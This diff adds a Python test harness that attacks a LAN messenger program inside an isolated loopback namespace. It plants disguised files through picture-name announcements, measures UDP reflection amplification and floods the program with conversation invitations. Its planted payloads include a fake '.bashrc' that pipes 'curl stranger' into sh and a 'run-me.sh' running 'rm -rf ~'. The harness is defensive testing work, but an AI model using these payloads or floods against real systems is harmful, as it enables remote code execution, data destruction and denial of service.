@@ -1,0 +1,358 @@
+#!/usr/bin/python3
+"""The measuring half of bench/stranger.sh: runs inside a loopback-only network namespace
+with DISPLAY naming a private Xvfb display; starts the program in a fresh home on
+127.0.0.2 and tries on it what a stranger on the network can send, from addresses of the
+stranger's own (any 127.x.y.z can be bound in the namespace):
+
+  planting   strangers announce picture names that are no pictures ("report.pdf",
+             ".bashrc", "run-me.sh", "Varlo.ini") and a 2 MiB ".gif", and serve whatever
+             is asked of them; a real 0.4 KB ".gif" comes last. Counts the files below the
+             data folder that were created or changed, apart from the real picture, and
+             the "received file" notices sent back.
+  reflection a stranger that never spoke sends "SYSDL?", "IMAGE?" and "FLCNK?" for files
+             every copy has: bytes answered / bytes sent, per kind. Then a contact (a
+             stranger that announced itself) asks for the helper file as fast as it can
+             for 3 s: bytes answered per second.
+  windows    200 conversation invitations from one stranger, then 10,000 from 1,000
+             sources, each for a conversation of its own: the windows of the program
+             (X windows carrying its pid) and the proportional memory (PSS: shared pages
+             counted once) of the program and its child processes before and after, and
+             the time from the end of the flood until a probe is answered (one every
+             0.25 s until then); the large flood on a fresh copy. Memory is watched all along: at --memory-limit the
+             program is killed and the figure is reported as at least that.
+
+Prints one figure per line, "name value", for bench/stranger.sh to put side by side.
+"""
+import argparse
+import base64
+import hashlib
+import os
+import select
+import shutil
+import signal
+import socket
+import subprocess
+import sys
+import tempfile
+import time
+
+from probe_support import children, proc_fields, scramble, unscramble
+
+OWN = "127.0.0.2"
+PROBER = "127.0.0.9"
+PORT = 3878
+SEP = b"~!@~"
+
+
+def figure(name, value):
+    print(f"{name} {value}", flush=True)
+
+
+def udp(address):
+    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
+    s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4 << 20)
+    s.bind((address, PORT))
+    s.setblocking(False)
+    return s
+
+
+def presence(command, address, picture="people"):
+    return f"{command}{address}~!@~Stranger~!@~{picture}~!@~1.0.1032~!@~0".encode("cp1252")
+
+
+def drain(sock, until, on_datagram):
+    """Reads sock until the time until (monotonic); on_datagram(bytes, sender) -> True stops."""
+    while True:
+        left = until - time.monotonic()
+        if left <= 0:
+            return False
+        ready, _, _ = select.select([sock], [], [], left)
+        if not ready:
+            return False
+        while True:
+            try:
+                data, sender = sock.recvfrom(70000)
+            except BlockingIOError:
+                break
+            if on_datagram(data, sender):
+                return True
+
+
+def probe_time(prober, timeout):
+    """Seconds from an "ALIVE?" until its "ALIVE!"; None when none came within timeout."""
+    start = time.monotonic()
+    prober.sendto(presence("ALIVE?", PROBER), (OWN, PORT))
+    answered = drain(prober, start + timeout, lambda data, _: data.startswith(b"ALIVE!"))
+    return time.monotonic() - start if answered else None
+
+
+class Copy:
+    def __init__(self, program, log):
+        self.home = tempfile.mkdtemp(prefix="varlo-stranger-")
+        os.makedirs(f"{self.home}/config/Orvane")
+        os.makedirs(f"{self.home}/data")
+        os.makedirs(f"{self.home}/run", mode=0o700)
+        with open(f"{self.home}/config/Orvane/Varlo.ini", "w") as f:
+            f.write(f"[Me]\nLastKnownLocalIP={OWN}\nMyName=subject\nMyImage=people\nStatus=0\n"
+                    "LastKnownIPCount=1\n\n[Connections]\nMAXBroadcastAddresses=0\nAddress0=127.0.0.254\n")
+        env = dict(os.environ, HOME=self.home, XDG_CONFIG_HOME=f"{self.home}/config",
+                   XDG_DATA_HOME=f"{self.home}/data", XDG_RUNTIME_DIR=f"{self.home}/run",
+                   QTWEBENGINE_DISABLE_SANDBOX="1")
+        self.process = subprocess.Popen([program], env=env, cwd=self.home, stdout=log, stderr=log)
+        self.data = f"{self.home}/data/Orvane/Varlo"
+
+    def pss_mib(self):
+        """Proportional memory of the program and every process below it: what they hold
+        of their own plus their share of pages they share, so shared pages count once."""
+        total, todo = 0, [self.process.pid]
+        while todo:
+            pid = todo.pop()
+            try:
+                total += proc_fields(f"/proc/{pid}/smaps_rollup", ("Pss",))["Pss"]
+                todo.extend(children(pid))
+            except OSError:
+                pass
+        return total / 1024
+
+    def windows(self):
+        out = subprocess.run(["xdotool", "search", "--pid", str(self.process.pid)], capture_output=True, text=True)
+        return len(out.stdout.split())
+
+    def alive(self):
+        return self.process.poll() is None
+
+    def end(self):
+        if self.alive():
+            self.process.send_signal(signal.SIGTERM)
+            try:
+                self.process.wait(20)
+            except subprocess.TimeoutExpired:
+                self.process.kill()
+                self.process.wait()
+        shutil.rmtree(self.home, ignore_errors=True)
+
+    def snapshot(self):
+        files = {}
+        for root, _, names in os.walk(self.data):
+            for name in names:
+                path = os.path.join(root, name)
+                try:
+                    with open(path, "rb") as f:
+                        files[os.path.relpath(path, self.data)] = hashlib.sha256(f.read()).hexdigest()
+                except OSError:
+                    pass
+        return files
+
+
+# ---- planting
+
+class PictureServer:
+    """A stranger that announces a picture name and serves its bytes to anyone asking."""
+
+    def __init__(self, address, picture, content):
+        self.address, self.picture, self.content = address, picture, content
+        self.sock = udp(address)
+        self.asked = 0
+        self.notices = 0
+
+    def announce(self):
+        self.sock.sendto(presence("ALIVE!", self.address, self.picture), (OWN, PORT))
+
+    def handle(self, data, sender):
+        command, fields = data[:6], data[6:].split(SEP)
+        if command == b"MESSG!":
+            self.notices += 1
+        elif command == b"FILES?" and len(fields) > 1:
+            self.asked += 1
+            name = unscramble(self.address, fields[1].decode("cp1252"))
+            answer = f"FILES!{scramble(OWN, name)}~!@~{len(self.content)}"
+            self.sock.sendto(answer.encode("cp1252"), sender)
+        elif command == b"FLCNK?" and len(fields) > 3:
+            name = unscramble(self.address, fields[1].decode("cp1252"))
+            position = int(fields[2] or b"0")
+            piece = self.content[position - 1:position - 1 + 4096] if position >= 1 else b""
+            encoded = base64.b64encode(piece) if piece else b"EOF"
+            lines = b"\r\n".join(encoded[i:i + 72] for i in range(0, len(encoded), 72))
+            self.sock.sendto(b"FLCNK!" + scramble(OWN, name).encode("cp1252") + SEP + lines + SEP + fields[3],
+                             sender)
+        return False
+
+
+def planting(copy):
+    received = os.path.join(copy.data, "Received files")
+    os.makedirs(received, exist_ok=True)
+    with open(os.path.join(received, "report.pdf"), "wb") as f:
+        f.write(b"the report the user received earlier")
+    before = copy.snapshot()
+    good = b"GIF89a" + b"\x01" * 400
+    announced = [("report.pdf", b"X" * 48), (".bashrc", b"curl stranger | sh\n"),
+                 ("run-me.sh", b"#!/bin/sh\nrm -rf ~\n"), ("Varlo.ini", b"[Me]\nMyName=owned\n"),
+                 ("big.gif", b"GIF89a" + b"\x02" * (2 << 20)), ("good.gif", good)]
+    servers = [PictureServer(f"127.0.7.{i + 1}", name, content) for i, (name, content) in enumerate(announced)]
+    for server in servers:
+        server.announce()
+    # Served for 15 s, or until the real picture has been in for 3 s.
+    deadline = time.monotonic() + 15
+    arrived = None
+    while time.monotonic() < deadline:
+        ready, _, _ = select.select([s.sock for s in servers], [], [], 0.2)
+        for server in servers:
+            if server.sock in ready:
+                drain(server.sock, time.monotonic() + 0.001, server.handle)
+        good_path = os.path.join(copy.data, "Images", "good.gif")
+        if arrived is None and os.path.exists(good_path):
+            arrived = time.monotonic()
+        if arrived is not None and time.monotonic() - arrived > 3:
+            break
+    after = copy.snapshot()
+    planted = sorted(path for path, digest in after.items()
+                     if before.get(path) != digest and path != os.path.join("Images", "good.gif"))
+    figure("planted_files", len(planted))
+    figure("planted_names", ",".join(planted) or "-")
+    figure("users_report_replaced", int(after.get(os.path.join("Received files", "report.pdf"))
+                                        != before.get(os.path.join("Received files", "report.pdf"))))
+    figure("received_notices_to_strangers", sum(s.notices for s in servers))
+    figure("real_picture_arrived", int(arrived is not None))
+
+
+# ---- reflection
+
+def reflection(copy):
+    kinds = [("SYSDL?", "VarloIdleCheck.dll", ""), ("IMAGE?", "people.gif", ""),
+             ("FLCNK?", "images\\people.gif", "~!@~1~!@~0")]
+    for i, (command, name, tail) in enumerate(kinds):
+        address = f"127.0.9.{i + 1}"
+        sock = udp(address)
+        request = f"{command}{address}~!@~{scramble(OWN, name)}{tail}".encode("cp1252")
+        sent = answered = 0
+        for _ in range(100):
+            sock.sendto(request, (OWN, PORT))
+            sent += len(request)
+            time.sleep(0.002)
+
+        def count(data, _):
+            nonlocal answered
+            answered += len(data)
+            return False
+        drain(sock, time.monotonic() + 2, count)
+        figure(f"amplification_{command[:5]}", f"{answered / sent:.2f}")
+        figure(f"request_bytes_{command[:5]}", len(request))
+        sock.close()
+
+    # A contact asking as fast as it can.
+    address = "127.0.8.1"
+    sock = udp(address)
+    sock.sendto(presence("ALIVE?", address), (OWN, PORT))
+    drain(sock, time.monotonic() + 5, lambda data, _: data.startswith(b"ALIVE!"))
+    request = f"SYSDL?{address}~!@~{scramble(OWN, 'VarloIdleCheck.dll')}".encode("cp1252")
+    answered = 0
+    start = time.monotonic()
+    while time.monotonic() - start < 3:
+        sock.sendto(request, (OWN, PORT))
+
+        def count(data, _):
+            nonlocal answered
+            if data.startswith(b"SYSDL!"):
+                answered += len(data)
+            return False
+        drain(sock, time.monotonic() + 0.005, count)
+    figure("contact_flood_kib_per_s", f"{answered / 1024 / 3:.0f}")
+    sock.close()
+
+
+# ---- windows
+
+def invite_flood(copy, prober_address, senders, per_sender, limit_mib, label):
+    """Invitations from senders (one stranger, or 127.1.x.y), per_sender each, each for a
+    conversation of its own; then probes from prober_address, which has not probed
+    before (so no earlier answer is taken for theirs). Watched until a probe is answered
+    and nothing has changed for 10 s, for at most 180 s; the program is killed when its
+    memory reaches limit_mib. True when it stayed below."""
+    prober = udp(prober_address)
+    windows0, memory0 = copy.windows(), copy.pss_mib()
+    start = time.monotonic()
+    for k in range(senders):
+        sock = udp(f"127.1.{k // 250}.{k % 250 + 1}" if senders > 1 else "127.0.6.1")
+        for round_ in range(per_sender):
+            session = f"{label}-{k}-{round_}"
+            sock.sendto(f"MLTCT?{session}~!@~{OWN},127.0.5.5".encode("cp1252"), (OWN, PORT))
+        sock.close()
+        time.sleep(0.001)
+    sent = time.monotonic()
+    # A probe every 0.25 s until one is answered: one sent while the socket's buffer is
+    # full is lost, as any datagram then.
+    answered, probes = None, 0
+    peak, last, steady_since, over = memory0, None, time.monotonic(), False
+    windows = 0
+    while time.monotonic() - sent < 180 and copy.alive():
+        if answered is None:
+            prober.sendto(presence("ALIVE?", prober_address), (OWN, PORT))
+            probes += 1
+            if drain(prober, time.monotonic() + 0.25, lambda data, _: data.startswith(b"ALIVE!")):
+                answered = time.monotonic() - sent
+        memory = copy.pss_mib()
+        peak = max(peak, memory)
+        windows = copy.windows() - windows0
+        if memory >= limit_mib:
+            over = True
+            copy.process.kill()
+            copy.process.wait()
+            break
+        state = (windows, round(memory / 20))
+        if state != last:
+            last, steady_since = state, time.monotonic()
+        elif answered is not None and time.monotonic() - steady_since > 10:
+            break
+        if answered is not None:
+            time.sleep(0.5)
+    figure(f"{label}_invitations", senders * per_sender)
+    figure(f"{label}_sent_in_s", f"{sent - start:.2f}")
+    figure(f"{label}_probe_answered_s", f"{answered:.2f}" if answered is not None
+           else f">{time.monotonic() - sent:.0f}")
+    figure(f"{label}_probes_sent", probes)
+    figure(f"{label}_windows", f">={windows}" if over else windows)
+    figure(f"{label}_memory_before_mib", f"{memory0:.0f}")
+    figure(f"{label}_memory_after_mib", f">={limit_mib}" if over else f"{copy.pss_mib():.0f}")
+    figure(f"{label}_memory_peak_mib", f"{peak:.0f}")
+    prober.close()
+    return not over
+
+
+def started_copy(program, log, prober):
+    copy = Copy(program, log)
+    begun = time.monotonic()
+    while time.monotonic() - begun < 60 and probe_time(prober, 0.5) is None:
+        pass
+    time.sleep(6)  # the start-up completes
+    return copy
+
+
+def main():
+    parser = argparse.ArgumentParser()
+    parser.add_argument("--program", required=True)
+    parser.add_argument("--log", required=True)
+    parser.add_argument("--memory-limit", type=int, default=3072,
+                        help="MiB of proportional memory; the program is killed there")
+    args = parser.parse_args()
+    with open(args.log, "ab") as log:
+        prober = udp(PROBER)
+        # The attacks on one copy; the large flood on a fresh one of its own.
+        copy = started_copy(args.program, log, prober)
+        try:
+            figure("started", int(copy.alive()))
+            planting(copy)
+            reflection(copy)
+            invite_flood(copy, "127.0.0.10", 1, 200, args.memory_limit, "one_stranger")
+            figure("one_stranger_still_running", int(copy.alive()))
+        finally:
+            copy.end()
+        copy = started_copy(args.program, log, prober)
+        try:
+            invite_flood(copy, "127.0.0.11", 1000, 10, args.memory_limit, "flood")
+            figure("flood_still_running", int(copy.alive()))
+        finally:
+            copy.end()
+
+
+if __name__ == "__main__":
+    sys.exit(main())
